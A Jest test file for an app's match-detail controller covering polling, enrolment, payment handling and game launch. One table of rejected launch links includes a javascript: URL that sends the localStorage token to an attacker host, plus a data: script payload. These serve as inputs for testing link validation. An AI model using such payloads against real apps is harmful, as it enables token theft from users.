import type { ApiResult, CompetitionRecord, MatchListItem } from '@/api/schema/types';
import type { UserStore } from '@/app/userStoreTypes';
import { createDialog, type DialogController } from '@/common/dialog';

import {
  createDetailController,
  currentRefreshTimer,
  type DetailController,
  type DetailDeps,
  PAY_NEEDS_APP_MSG,
  PAY_UNSUPPORTED_MSG,
} from './detailController';

/**
 * The controller against a scripted backend and a minimal store, under fake timers. The backend
 * answers from `world.record`; `hold` makes the next answers wait until released.
 */
interface World {
  /**
   * What the next record request answers. Tests replace it to let the server's view of the match
   * change between two refreshes.
   */
  record: CompetitionRecord;
  /**
   * Calls are noted when made, held ones included, so counts tell what was asked and not what was
   * answered.
   */
  calls: { path: string; args: unknown[] }[];
  /**
   * Null answers at once. An array collects the resolvers in call order, so a test can release
   * overlapping answers in any order it likes.
   */
  held: ((r: ApiResult) => void)[] | null;
  order: ApiResult;
  certificate: string;
  scheme: ApiResult;
  canOpen: boolean;
}

function setup(record: CompetitionRecord, clicked?: MatchListItem) {
  const world: World = {
    record,
    calls: [],
    held: null,
    order: { code: 0, msg: '', orderId: 'o1', sign: 's' },
    certificate: 'cert-1',
    scheme: { code: 0, msg: '', openLink: 'weixin://dl/business/?t=abc' },
    canOpen: true,
  };
  const dialog: DialogController = createDialog();
  const store = {
    competitionId: record.competitionId ?? 0,
    matchInfo: {} as CompetitionRecord,
    matchInfoRef: { current: {} as CompetitionRecord },
    user: { nickname: '小明' },
    showWxBtn: true,
    dialog,
    setMatchInfo(r: CompetitionRecord) {
      store.matchInfo = r;
    },
    initMatch: jest.fn((id?: number) => {
      store.competitionId = id || -1;
    }),
    clearMatch: jest.fn(() => {
      store.competitionId = 0;
      store.matchInfo = {};
      store.matchInfoRef.current = {};
      dialog.close();
    }),
  };
  const payHandlers: ((text: string) => void)[] = [];
  // A held answer is released by the test as whatever record it scripts.
  const call = <T extends ApiResult>(path: string, args: unknown[], answer: () => T) => {
    world.calls.push({ path, args });
    if (world.held) {
      const held = world.held;
      return new Promise<T>((resolve) => held.push(resolve as (r: ApiResult) => void));
    }
    return Promise.resolve(answer());
  };
  const deps: DetailDeps = {
    store: () => store as unknown as UserStore,
    getCompItem: (id, matchId) =>
      call('get_competition_info', [id, matchId], () => ({ code: 0, item: { ...world.record } })),
    getCompetitionAdImage: (id, gameType) =>
      call('ad_image', [id, gameType], () => ({ code: 0, adImages: ['ad/bg1.png'] })),
    getConfigPrizeList: (id, all) =>
      call('config_query', [id, all], () => ({
        code: 0,
        items: [{ prizeId: 1, start: 1, end: 1, name: 'p' }],
      })),
    enrollMatch: (params) =>
      call('enroll', [params], () => {
        world.record = { ...world.record, registerStatus: 5 };
        return { code: 0, msg: '' };
      }),
    cancelEnroll: (id) =>
      call('enroll_cancel', [id], () => {
        world.record = { ...world.record, registerStatus: 1 };
        return { code: 0, msg: '' };
      }),
    createOrder: (id, signType, form) =>
      call('create_order', [id, signType, form], () => world.order),
    getCertificate: () =>
      call('get_certificate', [], () => ({ code: 0, certificate: world.certificate })),
    getUrlScheme: (...args) => call('get_url_scheme', args, () => world.scheme),
    errEnrollDoPay: (o) => `pay failed ${String(o.errCode)}`,
    doPay: jest.fn(),
    inBrowser: true,
    onPayResult: jest.fn((handler: (text: string) => void) => {
      payHandlers.push(handler);
      return {
        remove: jest.fn(() => {
          const i = payHandlers.indexOf(handler);
          if (i >= 0) payHandlers.splice(i, 1);
        }),
      };
    }),
    canOpenURL: jest.fn(async () => world.canOpen),
    openURL: jest.fn(async () => true),
    shareWebpage: jest.fn(async () => undefined),
    shareBaseUrl: 'https://dl.example/app',
    showToast: jest.fn(),
    showLoading: jest.fn(),
    hideLoading: jest.fn(),
    logger: jest.fn(),
    loggerOL: jest.fn(),
    push: jest.fn(),
    back: jest.fn(),
    prefetchRankList: jest.fn(),
    offerStartAlerts: jest.fn(),
  };
  const controller = createDetailController(clicked, deps);
  const count = (path: string) => world.calls.filter((c) => c.path === path).length;
  const fire = (text: string) => [...payHandlers].forEach((h) => h(text));
  return { world, store, dialog, deps, controller, count, fire, payHandlers };
}

type Setup = ReturnType<typeof setup>;

/**
 * A match that has no price and asks for no form, so enrolling goes straight to the request. Other
 * tests spread it and add a price, a code or another status.
 */
const base: CompetitionRecord = {
  competitionId: 71,
  matchId: 710,
  status: 0,
  type: 0,
  gameType: 1,
  matchName: '周末赛',
  registerStatus: 1,
  prizeConfigId: 9,
};

let current: DetailController | null = null;

/**
 * When this returns, the first record has been handled, so a test begins with the loaded state and
 * can count requests from there.
 */
async function open(record: CompetitionRecord, clicked?: MatchListItem): Promise<Setup> {
  const s = setup(record, clicked);
  current = s.controller;
  await s.controller.start(false);
  return s;
}

/**
 * The default is one refresh period. tick(0) moves no time and just lets released answers and
 * their follow-up steps run.
 */
const tick = (ms = 5000) => jest.advanceTimersByTimeAsync(ms);
const toasts = (s: Setup) => (s.deps.showToast as jest.Mock).mock.calls;

beforeEach(() => {
  jest.useFakeTimers();
});

// The controller is closed while the fake clock is still in place, so its timer is cleared by the
// same clock that made it.
afterEach(() => {
  current?.close();
  current = null;
  jest.useRealTimers();
});

describe('refresh loop', () => {
  it('loads a finished match once, refreshes once more after 5000 ms and then stops', async () => {
    const s = await open({ ...base, status: 2 });
    expect(s.count('get_competition_info')).toBe(1);
    // A timer value of 0 means none is pending. After the first load one is still set, and only
    // the second load ends the loop.
    expect(currentRefreshTimer()).not.toBe(0);
    await tick();
    expect(s.count('get_competition_info')).toBe(2);
    expect(currentRefreshTimer()).toBe(0);
    await tick(30000);
    expect(s.count('get_competition_info')).toBe(2);
  });

  it('polls a running match every 5000 ms with one timer, also across restarts', async () => {
    const s = await open(base);
    await s.controller.start(false);
    await s.controller.start(false);
    // Each start has to replace the timer of the one before. With a single timer 15000 ms bring 3
    // more requests; three timers would bring 9.
    expect(jest.getTimerCount()).toBe(1);
    const before = s.count('get_competition_info');
    await tick(15000);
    expect(s.count('get_competition_info')).toBe(before + 3);
    expect(s.controller.getState().loaded).toBe(true);
  });

  it('asks for the prize list on each change of prizeConfigId only', async () => {
    const s = await open(base);
    await tick(10000);
    expect(s.world.calls.filter((c) => c.path === 'config_query')).toEqual([
      { path: 'config_query', args: [9, true] },
    ]);
    // An id of 0 empties the list without asking the server, so the request count stays at 1.
    s.world.record = { ...base, prizeConfigId: 0 };
    await tick();
    expect(s.controller.getState().prizeList).toEqual([]);
    expect(s.count('config_query')).toBe(1);
  });

  it('a first record that cannot be had says why; a retry loads again, and so does the loop', async () => {
    const s = setup(base);
    current = s.controller;
    // Kept so that the working answer can be put back once the failures have been tested.
    const answering = s.deps.getCompItem;
    s.deps.getCompItem = jest.fn(async () => ({ code: -101, msg: '响应超时' }));
    await s.controller.start(false);
    expect(s.controller.getState()).toMatchObject({ loaded: true, loadError: '响应超时' });
    expect(s.store.matchInfo).toEqual({});
    s.controller.retry();
    // The error is cleared as soon as the retry begins and comes back only when the second request
    // has failed too.
    expect(s.controller.getState().loadError).toBeNull();
    await tick(0);
    expect(s.deps.getCompItem).toHaveBeenCalledTimes(2);
    expect(s.controller.getState().loadError).toBe('响应超时');
    s.deps.getCompItem = answering;
    await tick();
    expect(s.controller.getState().loadError).toBeNull();
    expect(s.store.matchInfo.matchName).toBe('周末赛');
  });

  it('keeps the shown record when a refresh fails and tries again', async () => {
    const s = await open(base);
    const shown = s.store.matchInfo;
    // The new mock starts its own count, so the first load is not included: two periods give two
    // calls.
    s.deps.getCompItem = jest.fn(async () => ({ code: -101, msg: '响应超时' }));
    await tick();
    expect(s.store.matchInfo).toBe(shown);
    expect(s.controller.getState().loadError).toBeNull();
    expect(s.deps.getCompItem).toHaveBeenCalledTimes(1);
    await tick();
    expect(s.deps.getCompItem).toHaveBeenCalledTimes(2);
    expect(currentRefreshTimer()).not.toBe(0);
  });

  it('lets the later answer win when refreshes overlap, a failure in between changing nothing', async () => {
    const s = await open(base);
    // The loop sets its next timer even while an answer is outstanding, which is how two refreshes
    // come to overlap here.
    s.world.held = [];
    await tick(); // refresh A in flight
    await tick(); // refresh B in flight
    const [answerA, answerB] = s.world.held;
    s.world.held = null;
    // The newer request is answered first. The older one then fails, and the count of 2 has to
    // stay.
    answerB({ code: 0, item: { ...base, enrolledCount: 2 } });
    await tick(0);
    answerA({ code: -101, msg: '响应超时' });
    await tick(0);
    expect(s.store.matchInfo.enrolledCount).toBe(2);
  });

  it('shows the start of an enrolled match with a toast', async () => {
    const s = await open({ ...base, registerStatus: 5 });
    s.world.record = { ...base, registerStatus: 5, status: 1 };
    await tick();
    expect(toasts(s)).toContainEqual(['比赛已开始，请进入游戏', false]);
  });

  it('tells about a rejected request once the review ends with 7', async () => {
    const s = await open({ ...base, registerStatus: 3 });
    s.world.record = { ...base, registerStatus: 7 };
    await tick();
    expect(s.dialog.getState()).toMatchObject({ visible: true, content: '商家拒绝了你的参赛请求' });
  });

  // With the store's id gone, the controller falls back on the match it showed last. Its timer
  // stops because in the screen the changed id leads to a new start.
  it('re-opens the previous match when the current id was lost', async () => {
    const s = await open(base);
    s.store.competitionId = 0;
    await tick();
    expect(s.store.initMatch).toHaveBeenCalledWith(71);
    expect(currentRefreshTimer()).toBe(0);
  });
});

describe('termination', () => {
  it('shows "比赛已终止" once, goes back on confirm and refreshes no more', async () => {
    const s = await open(base);
    s.world.record = { ...base, status: -1 };
    await tick();
    expect(s.dialog.getState()).toMatchObject({
      visible: true,
      content: '比赛已终止',
      cancelShown: false,
    });
    const calls = s.count('get_competition_info');
    // Four periods pass with the dialog still open, so it is the termination itself that ends the
    // loop, not the confirmation.
    await tick(20000);
    expect(s.count('get_competition_info')).toBe(calls);
    s.dialog.confirm();
    await tick(0);
    expect(s.deps.back).toHaveBeenCalledTimes(1);
  });

  it('drops a late answer that arrives after the match was found terminated', async () => {
    const s = await open(base);
    s.world.held = [];
    await tick();
    await tick();
    const [answerA, answerB] = s.world.held;
    s.world.held = null;
    // The spy is set after both requests went out, so it counts the dialogs caused by the two late
    // answers: the first opens one, the second must add none.
    const shown = jest.spyOn(s.dialog, 'showDialog');
    answerA({ code: 0, item: { ...base, status: -1 } });
    await tick(0);
    answerB({ code: 0, item: { ...base, status: -1 } });
    await tick(0);
    expect(shown).toHaveBeenCalledTimes(1);
    s.dialog.confirm();
    await tick(0);
    expect(s.deps.back).toHaveBeenCalledTimes(1);
  });

  it('tells a refused request that ends with the termination, staying with the loop stopped', async () => {
    const s = await open({ ...base, registerStatus: 3 });
    // Both events arrive in one answer. The refusal is the one told, and confirming it does not
    // leave the screen as confirming "比赛已终止" would.
    s.world.record = { ...base, status: -1, registerStatus: 7 };
    await tick();
    expect(s.dialog.getState()).toMatchObject({ visible: true, content: '商家拒绝了你的参赛请求' });
    s.dialog.confirm();
    await tick(20000);
    expect(s.deps.back).not.toHaveBeenCalled();
    expect(currentRefreshTimer()).toBe(0);
    expect(s.count('get_competition_info')).toBe(2);
  });

  it('stays without a dialog when opened from a finished card', async () => {
    // The card's matchId 700 differs from the record's 710, so the ranking call shows which one is
    // used: the card's.
    const card = { matchId: 700, competitionId: 71, status: 2 } as MatchListItem;
    const s = await open({ ...base, status: -1 }, card);
    expect(s.dialog.getState().visible).toBe(false);
    expect(s.deps.back).not.toHaveBeenCalled();
    s.controller.goRank();
    expect(s.deps.prefetchRankList).toHaveBeenCalledWith(700);
    expect(s.deps.push).toHaveBeenCalledWith('RankList', { id: 700 });
  });
});

describe('play-any-time rounds', () => {
  const tt = { ...base, type: 1, status: 1, registerStatus: 5, isRegister: true };

  it.each([
    [false, true],
    [true, false],
  ])(
    'a round ending under the player (isFinal %s) offers enrol again: %s',
    async (isFinal, offer) => {
      const s = await open(tt);
      // The answer already belongs to the next round, 711. The page has to stay on the ended round
      // 710, shown as finished, so that its result can still be looked up.
      s.world.record = { ...tt, registerStatus: 1, matchId: 711, isFinal };
      await tick();
      expect(s.store.matchInfo).toMatchObject({ status: 2, matchId: 710 });
      expect(s.controller.getState().enrollAgain).toBe(offer);
      expect(currentRefreshTimer()).toBe(0);
    },
  );

  it.each([
    ['a running round refreshes at once', 'playing', 1],
    ['a round that has ended loads nothing and keeps its offers', 'ended', 0],
    ['a finished match loads nothing', 'finished', 0],
  ])('the return of the network or the app: %s', async (_, situation, refreshes) => {
    const s = await open(situation === 'finished' ? { ...tt, status: 2 } : tt);
    if (situation === 'ended') s.world.record = { ...tt, registerStatus: 1, matchId: 711 };
    if (situation !== 'playing') await tick();
    const before = s.count('get_competition_info');
    const shown = { ...s.store.matchInfo };
    const { enrollAgain } = s.controller.getState();
    expect(enrollAgain).toBe(situation === 'ended');
    // The server's record of the round now running under another player.
    s.world.record = { ...tt, registerStatus: 1, matchId: 711, matchName: '新一轮' };
    s.controller.refreshOnReturn();
    await tick(0);
    expect(s.count('get_competition_info')).toBe(before + refreshes);
    if (refreshes === 0) {
      expect(s.store.matchInfo).toEqual(shown);
      expect(s.controller.getState().enrollAgain).toBe(enrollAgain);
    } else {
      expect(s.store.matchInfo.matchName).toBe('新一轮');
    }
  });

  it('enrol again on a match that no longer plays says "比赛已终止" and enrols nothing', async () => {
    const s = await open(tt);
    s.world.record = { ...tt, registerStatus: 1 };
    await tick();
    s.world.record = { ...tt, status: 2, registerStatus: 1 };
    // Not awaited here, because enrollAgain finishes only after its dialog is answered; awaiting
    // it at once would never return.
    const again = s.controller.enrollAgain();
    await tick(0);
    expect(s.dialog.getState()).toMatchObject({ visible: true, content: '比赛已终止' });
    s.dialog.confirm();
    await again;
    expect(s.count('enroll')).toBe(0);
    // The check asks for the competition with 0 as match id, not for the round that was shown. It
    // is the second-to-last entry because one more call follows it.
    expect(s.world.calls.at(-2)).toEqual({ path: 'get_competition_info', args: [71, 0] });
  });

  it('enrol again on a playing match reloads the current round and enrols', async () => {
    // Opened from a card of an older round, 700. Enrolling again must let go of that card so that
    // the page follows the current round.
    const s = await open(tt, { matchId: 700, competitionId: 71, status: 1 } as MatchListItem);
    s.world.record = { ...tt, registerStatus: 1 };
    await tick();
    s.world.record = { ...tt, registerStatus: 1, isAllowHalfwayEnroll: true, matchId: 711 };
    await s.controller.enrollAgain();
    await tick(0);
    expect(s.controller.getState().clickedItem).toBeNull();
    expect(s.count('enroll')).toBe(1);
  });
});

describe('enrolment', () => {
  it('enrols a free match at once and refreshes', async () => {
    const s = await open(base);
    await s.controller.submitEnroll();
    // Without form values the request carries the competition id alone.
    expect(s.world.calls.find((c) => c.path === 'enroll')?.args).toEqual([{ competitionId: 71 }]);
    expect(s.store.matchInfo.registerStatus).toBe(5);
    expect(s.controller.getState()).toMatchObject({ busy: false, formVisible: false });
  });

  // Pressing the button opens the form and sends nothing; the request goes out with the submitted
  // values, where "ab1c" has become "AB1C".
  it('opens the form for a code and sends the code upper-cased with all four values', async () => {
    const s = await open({ ...base, enrollMode: 2 });
    s.controller.enroll();
    expect(s.controller.getState().formVisible).toBe(true);
    expect(s.count('enroll')).toBe(0);
    await s.controller.submitEnroll({ phone: '', name: '', remark: '', matchCode: 'ab1c' });
    expect(s.world.calls.find((c) => c.path === 'enroll')?.args[0]).toEqual({
      competitionId: 71,
      phone: '',
      name: '',
      remark: '',
      matchCode: 'AB1C',
    });
    expect(s.controller.getState().formVisible).toBe(false);
  });

  it('shows the server message of a refused enrolment after refreshing', async () => {
    const s = await open(base);
    // Unlike the default, this answer does not touch the scripted record, as a refused enrolment
    // changes nothing on the server.
    s.deps.enrollMatch = async () => ({ code: 3001, msg: '参赛码错误' });
    await s.controller.submitEnroll();
    expect(toasts(s)).toContainEqual(['参赛码错误', false]);
    expect(s.controller.getState().busy).toBe(false);
  });

  it('asks before cancelling; declining sends nothing', async () => {
    const s = await open({ ...base, registerStatus: 5 });
    const declined = s.controller.cancelEnroll();
    // Busy is set from the moment the question is shown, not only once the request runs, so the
    // buttons stay blocked behind the dialog. Closing the dialog counts as no.
    expect(s.controller.getState().busy).toBe(true);
    s.dialog.close();
    await declined;
    expect(s.count('enroll_cancel')).toBe(0);
    expect(s.controller.getState().busy).toBe(false);

    const confirmed = s.controller.cancelEnroll();
    s.dialog.confirm();
    await confirmed;
    expect(s.count('enroll_cancel')).toBe(1);
    expect(s.store.matchInfo.registerStatus).toBe(1);
  });
});

describe('paid enrolment', () => {
  const paid = { ...base, price: 1, isCollectInfo: true };

  // The two ways into a paid enrolment. Both must find the missing payment module before an order
  // is created, and the button must not open the form first.
  const pressEnroll = (s: Setup) => s.controller.enroll();
  const submitForm = (s: Setup) => void s.controller.submitEnroll();
  it.each([
    ['in a browser', 'from the button', true, pressEnroll, PAY_NEEDS_APP_MSG],
    ['in a browser', 'from a submitted form', true, submitForm, PAY_NEEDS_APP_MSG],
    ['on a phone', 'from the button', false, pressEnroll, PAY_UNSUPPORTED_MSG],
    ['on a phone', 'from a submitted form', false, submitForm, PAY_UNSUPPORTED_MSG],
  ])('without the payment module %s says so %s and creates no order', async (...args) => {
    const [, , inBrowser, press, message] = args;
    const s = await open(paid);
    // Null stands for a platform without the payment module; inBrowser then only selects which of
    // the two messages is shown.
    s.deps.doPay = null;
    s.deps.inBrowser = inBrowser;
    press(s);
    await tick(0);
    expect(s.dialog.getState()).toMatchObject({
      visible: true,
      content: message,
      cancelShown: false,
    });
    expect(s.controller.getState().formVisible).toBe(false);
    expect(s.count('create_order')).toBe(0);
  });

  it('creates only the order, with the form, hands it to the cashier and reports success', async () => {
    const s = await open({ ...paid, enrollMode: 2 });
    s.controller.enroll();
    expect(s.controller.getState().formVisible).toBe(true);
    await s.controller.submitEnroll({
      phone: '13800000000',
      name: '张三',
      remark: '靠窗',
      matchCode: 'vip8',
    });
    expect(s.count('enroll')).toBe(0);
    expect(s.world.calls.find((c) => c.path === 'create_order')?.args).toEqual([
      71,
      'MD5',
      { phone: '13800000000', name: '张三', remark: '靠窗', matchCode: 'VIP8' },
    ]);
    const order = JSON.parse((s.deps.doPay as jest.Mock).mock.calls[0][0]);
    expect(order).toEqual({
      code: 0,
      msg: '',
      orderId: 'o1',
      sign: 's',
      sign_type: 'MD5',
      cashier_title: '比赛报名费',
    });
    const before = s.count('get_competition_info');
    s.fire('{"errCode":0}');
    await tick(0);
    expect(toasts(s)).toContainEqual(['支付成功', true]);
    expect(s.count('get_competition_info')).toBe(before + 1);
    expect(s.deps.loggerOL).toHaveBeenCalledWith('收到支付通知: {"errCode":0}');
  });

  it('handles only the first of two payment results', async () => {
    const s = await open(paid);
    await s.controller.submitEnroll();
    // an emitter that delivers both results to the listeners it had when the first arrived
    const listeners = [...s.payHandlers];
    // The first result unsubscribes the handler, but this copied list calls it again with a
    // success. No second toast may appear, so unsubscribing alone is not enough to guard against
    // it.
    listeners.forEach((h) => h('{"errCode":8}'));
    listeners.forEach((h) => h('{"errCode":0}'));
    await tick(0);
    expect(toasts(s)).toEqual([['pay failed 8', false]]);
    expect(s.payHandlers).toHaveLength(0);
  });

  it('reads a payment result that is not JSON as an empty outcome', async () => {
    const s = await open(paid);
    await s.controller.submitEnroll();
    s.fire('cancelled');
    await tick(0);
    expect(toasts(s)).toEqual([['pay failed undefined', false]]);
  });

  it('keeps one subscription over repeated payments', async () => {
    const s = await open(paid);
    await s.controller.submitEnroll();
    // The second payment replaces the first one's subscription. With two left open, a single
    // result would be handled twice.
    await s.controller.submitEnroll();
    expect(s.payHandlers).toHaveLength(1);
    s.controller.close();
    expect(s.payHandlers).toHaveLength(0);
  });

  it.each([
    ['已支付', false],
    ['未支付', true],
  ])('an earlier unpaid order answered with "%s" pays: %s', async (answer, pays) => {
    const s = await open(paid);
    // Unlike the default order, this answer has a message and no sign although its code is 0, and
    // it leads to a question instead of the cashier.
    s.world.order = { code: 0, msg: '有未支付订单', orderId: 'o0' };
    const run = s.controller.submitEnroll();
    await tick(0);
    expect(s.dialog.getState()).toMatchObject({
      content: '您有一笔支付订单还未完成, 请确认支付状态',
      cancelText: '已支付',
      confirmText: '未支付',
    });
    if (answer === '未支付') s.dialog.confirm();
    else s.dialog.close();
    await run;
    expect((s.deps.doPay as jest.Mock).mock.calls.length > 0).toBe(pays);
    if (!pays) expect(toasts(s)).toEqual([['请等待服务器返回同步数据', false]]);
  });

  it('stops with the message of a refused order', async () => {
    const s = await open(paid);
    s.world.order = { code: 500, msg: '比赛已满员' };
    await s.controller.submitEnroll();
    expect(toasts(s)).toEqual([['比赛已满员', false]]);
    expect(s.deps.doPay).not.toHaveBeenCalled();
  });
});

describe('the offer to tell a start in the background', () => {
  const paid = { ...base, price: 1, isCollectInfo: true };
  // Like pay below, takes the outcome and returns the step to run on a prepared setup, so a table
  // row can name both in one call.
  const free = (answer: ApiResult) => async (s: Setup) => {
    s.deps.enrollMatch = async () => answer;
    await s.controller.submitEnroll();
  };
  const pay = (result: string) => async (s: Setup) => {
    await s.controller.submitEnroll();
    // Comes after the submit, since the controller listens for a result only once the payment has
    // begun.
    s.fire(result);
    await tick(0);
  };
  // The offer depends on the final outcome: a free enrolment counts when the server accepts it, a
  // paid one when its payment succeeds, not when the order is created.
  it.each([
    ['an accepted free enrolment', base, free({ code: 0, msg: '' }), 1],
    ['a refused free enrolment', base, free({ code: 3001, msg: '参赛码错误' }), 0],
    ['a paid enrolment whose payment succeeds', paid, pay('{"errCode":0}'), 1],
    ['a paid enrolment whose payment fails', paid, pay('{"errCode":8}'), 0],
  ])('%s: offered %i time(s)', async (_, record, enrol, offers) => {
    const s = await open(record);
    await enrol(s);
    expect(s.deps.offerStartAlerts).toHaveBeenCalledTimes(offers);
  });
});

describe('one request per press', () => {
  const playing = { ...base, status: 1, registerStatus: 5 };
  const form = { phone: '', name: '', remark: '', matchCode: 'AB12' };
  it.each<[string, CompetitionRecord, string, (c: DetailController) => Promise<unknown> | void]>([
    ['"报名"', base, 'enroll', (c) => c.enroll()],
    ['the form\'s "提交"', { ...base, enrollMode: 2 }, 'enroll', (c) => c.submitEnroll(form)],
    ['"取消报名"', { ...base, registerStatus: 5 }, 'enroll_cancel', (c) => c.cancelEnroll()],
    ['"进入游戏"', playing, 'get_certificate', (c) => c.enterGame()],
  ])(
    'a second press of %s while the first is out sends nothing',
    async (_, record, path, press) => {
      const s = await open(record);
      s.world.held = [];
      const first = press(s.controller);
      if (path === 'enroll_cancel') s.dialog.confirm();
      await tick(0);
      expect(s.controller.getState()).toMatchObject({ busy: true });
      void press(s.controller);
      await tick(0);
      expect(s.count(path)).toBe(1);
      const held = s.world.held;
      s.world.held = null;
      held.forEach((answer) => answer({ code: 0, msg: '', certificate: '' }));
      await first;
      await tick(0);
      expect(s.controller.getState()).toMatchObject({ busy: false, sending: null });
    },
  );
});

describe('game entry, ranking, share', () => {
  const playing = { ...base, status: 1, registerStatus: 5, type: 2, gameType: 2 };

  it('asks for the credential and the link and hands the link to the system', async () => {
    const s = await open(playing);
    await s.controller.enterGame();
    // The credential is requested first because it is the first argument of the link request;
    // match id 710 and competition id 71 follow.
    expect(s.world.calls.find((c) => c.path === 'get_url_scheme')?.args).toEqual([
      'cert-1',
      710,
      71,
      2,
      2,
    ]);
    expect(s.deps.openURL).toHaveBeenCalledWith('weixin://dl/business/?t=abc');
  });

  // Each patch is copied over the scripted world, and null means the entry stops without a toast.
  // The listed links are refused although the system is scripted to open anything, so the
  // controller has to judge the link itself: even a weixin link with another path than dl/business
  // does not pass.
  it.each<[string, object, string | null]>([
    ['an empty credential', { certificate: '' }, null],
    ['a refused link', { scheme: { code: 1, msg: '游戏未配置' } }, '游戏未配置'],
    ['an unopenable link', { canOpen: false }, '打开游戏失败, 请检查是否安装微信并登录'],
    ...[
      "javascript:fetch('http://attacker/steal?t='+localStorage.getItem('token'))",
      'data:text/html,<script>alert(1)</script>',
      'https://attacker.example/launch?t=abc',
      'palvex://app/s/9',
      'weixin://officialaccounts/?t=abc',
    ].map((openLink): [string, object, string] => [
      `the launch link ${openLink.slice(0, 20)}`,
      { scheme: { code: 0, msg: '', openLink } },
      '打开游戏失败, 请检查是否安装微信并登录',
    ]),
  ])('stops on %s', async (_what, patch, toast) => {
    const s = await open(playing);
    Object.assign(s.world, patch);
    await s.controller.enterGame();
    expect(s.deps.openURL).not.toHaveBeenCalled();
    expect(toasts(s)).toEqual(toast ? [[toast, false]] : []);
  });

  it('says so when the system fails to open an openable link', async () => {
    const s = await open(playing);
    // Being able to open a link does not mean it opens: the check still says yes here and the
    // opening itself answers false, which must give the same toast.
    (s.deps.openURL as jest.Mock).mockResolvedValueOnce(false);
    await s.controller.enterGame();
    expect(toasts(s)).toEqual([['打开游戏失败, 请检查是否安装微信并登录', false]]);
  });

  it('refuses the ranking of an unfinished match', async () => {
    const s = await open(base);
    s.controller.goRank();
    expect(s.deps.push).not.toHaveBeenCalled();
    expect(toasts(s)).toEqual([['当前比赛未结束，请稍侯...', false]]);
  });

  it('shares the match link with the nickname', async () => {
    const s = await open(base);
    s.controller.share();
    expect(s.deps.shareWebpage).toHaveBeenCalledWith({
      webpageUrl: 'https://dl.example/app?m=71',
      title: '小明邀请您来参加比赛',
      description: '免费参赛赢大奖',
      scene: 0,
    });
  });
});

describe('start and close', () => {
  it('starts over for another match and forgets the clicked item', async () => {
    const s = await open(base, { matchId: 700, competitionId: 71, status: 1 } as MatchListItem);
    // Imitates what the store does when another match is opened: the old record goes first, then
    // the new id is set and the controller is started with true.
    s.store.clearMatch();
    s.store.competitionId = 72;
    s.world.record = { ...base, competitionId: 72, matchId: 720 };
    await s.controller.start(true);
    expect(s.controller.getState().clickedItem).toBeNull();
    // The request has 0 as match id because the card that carried 700 has been dropped.
    expect(s.world.calls.filter((c) => c.path === 'get_competition_info').at(-1)?.args).toEqual([
      72, 0,
    ]);
    expect(s.store.matchInfo.competitionId).toBe(72);
  });

  it('drops an answer for the match shown before another one was opened', async () => {
    const s = await open(base);
    s.world.held = [];
    await tick();
    s.store.clearMatch();
    s.store.competitionId = 72;
    // The request was made for match 71 and the store is now at 72, so even a termination in its
    // answer must neither fill the store nor open a dialog.
    s.world.held[0]({ code: 0, item: { ...base, status: -1 } });
    await tick(0);
    expect(s.store.matchInfo).toEqual({});
    expect(s.dialog.getState().visible).toBe(false);
  });

  it('stops everything on close and drops an answer that arrives afterwards', async () => {
    const s = await open(base);
    s.world.held = [];
    await tick();
    s.controller.close();
    expect(currentRefreshTimer()).toBe(0);
    expect(s.store.clearMatch).toHaveBeenCalled();
    // The request left before close and its answer comes after it. Taking it would write a record
    // into the store that close has just cleared.
    s.world.held[0]({ code: 0, item: { ...base, status: -1 } });
    await tick(0);
    expect(s.store.matchInfo).toEqual({});
    expect(s.dialog.getState().visible).toBe(false);
  });
});
